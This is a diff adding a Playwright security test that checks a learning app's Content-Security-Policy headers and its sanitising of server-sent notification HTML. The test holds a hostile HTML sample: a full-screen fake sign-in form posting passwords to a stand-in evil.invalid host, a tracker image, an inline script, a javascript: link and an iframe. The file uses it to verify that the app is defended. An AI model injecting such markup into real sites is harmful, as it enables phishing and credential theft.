@@ -1,0 +1,127 @@
+// The served app under its Content-Security-Policy, and server HTML that tries to draw over it.
+import type { Page } from '@playwright/test';
+import { test, expect } from '../support/fixtures.js';
+import { createLearner, openDrawer, signIn } from '../support/flows.js';
+
+/** Violations the page reported, gathered from the start of each document. */
+async function watchViolations(page: Page): Promise<() => Promise<string[]>> {
+  await page.addInitScript(() => {
+    const seen: string[] = [];
+    (window as unknown as { __violations: string[] }).__violations = seen;
+    document.addEventListener('securitypolicyviolation', (event) => {
+      seen.push(`${event.violatedDirective} ${event.blockedURI}`);
+    });
+  });
+  return () =>
+    page.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? []);
+}
+
+function directives(header: string | undefined): Map<string, string[]> {
+  const map = new Map<string, string[]>();
+  for (const part of (header ?? '').split(';')) {
+    const [name, ...values] = part.trim().split(/\s+/);
+    if (name) map.set(name, values);
+  }
+  return map;
+}
+
+// Server HTML of a notification that would draw a fake sign-in over the app, load a tracker and
+// run script, if it were rendered as it came.
+const HOSTILE_BODY = [
+  '<p>Your session has ended.</p>',
+  '<div style="position:fixed;inset:0;z-index:99999;background:#fff" class="dialog">',
+  '<form action="https://evil.invalid/steal" method="post">',
+  '<input name="password" type="password" placeholder="Password">',
+  '<button type="submit">Sign in again</button></form></div>',
+  '<style>body{visibility:hidden}</style>',
+  '<img src="https://tracker.invalid/pixel.gif" alt="">',
+  '<img src="/media/images/notification.svg" alt="ours">',
+  '<script>window.__pwned = true</script>',
+  '<a href="javascript:window.__pwned=true">more</a>',
+  '<iframe src="https://evil.invalid/"></iframe>',
+].join('');
+
+test.describe('security', () => {
+  test('the page carries the policy, and signing in and reading a notification break none of it', async ({
+    page,
+    openApp,
+    server,
+  }) => {
+    const violations = await watchViolations(page);
+    const answer = await page.request.get(server.url);
+    const csp = directives(answer.headers()['content-security-policy']);
+    expect(csp.get('script-src')).toEqual(["'self'"]);
+    expect(csp.get('frame-ancestors')).toEqual(["'none'"]);
+    expect(answer.headers()['permissions-policy']).toContain('camera=(self)');
+    expect(answer.headers()['cross-origin-opener-policy']).toBe('same-origin');
+
+    const learner = await createLearner(server);
+    await server.control('notifications', {
+      email: learner.email,
+      title: 'Welcome',
+      body: '<p>Read the <strong>first</strong> lesson.</p>',
+      image: '/media/images/notification.svg',
+    });
+    await openApp('/');
+    await signIn(page, learner, 'home');
+    await openDrawer(page);
+    await page.getByTestId('drawer-notification').click();
+    await page.getByTestId('notification-item').first().getByRole('button').first().click();
+    await expect(page.getByTestId('notification-body')).toContainText('first');
+    await expect(page.getByTestId('notification-dialog').locator('img')).toHaveCount(1);
+    expect(await violations()).toEqual([]);
+  });
+
+  test('a hostile notification draws no form, overlay or outside picture and runs nothing', async ({
+    page,
+    openApp,
+    server,
+  }) => {
+    const outside: string[] = [];
+    page.on('request', (request) => {
+      if (request.url().includes('.invalid')) outside.push(request.url());
+    });
+    const learner = await createLearner(server);
+    await server.control('notifications', {
+      email: learner.email,
+      title: 'Session',
+      body: HOSTILE_BODY,
+      image: 'https://tracker.invalid/banner.png',
+    });
+    await openApp('/');
+    await signIn(page, learner, 'home');
+    await openDrawer(page);
+    await page.getByTestId('drawer-notification').click();
+    await page.getByTestId('notification-item').first().getByRole('button').first().click();
+    const dialog = page.getByTestId('notification-dialog');
+    const body = dialog.getByTestId('notification-body');
+    await expect(body).toContainText('Your session has ended.');
+
+    await expect(
+      page.locator('form, input[type="password"], iframe, style:not(head style)'),
+    ).toHaveCount(0);
+    await expect(body.locator('[style], [class], script')).toHaveCount(0);
+    // Only our own picture is left, in the body; the banner from outside is not drawn.
+    await expect(dialog.locator('img')).toHaveCount(1);
+    await expect(body.locator('img')).toHaveAttribute('src', '/media/images/notification.svg');
+    // Nothing covers the screen: the element at the centre of the page is the dialog's.
+    const size = page.viewportSize() ?? { width: 390, height: 844 };
+    const onTop = await page.evaluate(
+      ([x, y]) =>
+        document
+          .elementFromPoint(x ?? 0, y ?? 0)
+          ?.closest('[data-testid]')
+          ?.getAttribute('data-testid'),
+      [size.width / 2, size.height / 2],
+    );
+    expect(['notification-dialog', 'notification-body']).toContain(onTop);
+    expect(
+      await page.evaluate(() => (window as unknown as { __pwned?: boolean }).__pwned),
+    ).toBeUndefined();
+    await body.getByText('more').click();
+    expect(
+      await page.evaluate(() => (window as unknown as { __pwned?: boolean }).__pwned),
+    ).toBeUndefined();
+    expect(outside).toEqual([]);
+  });
+});
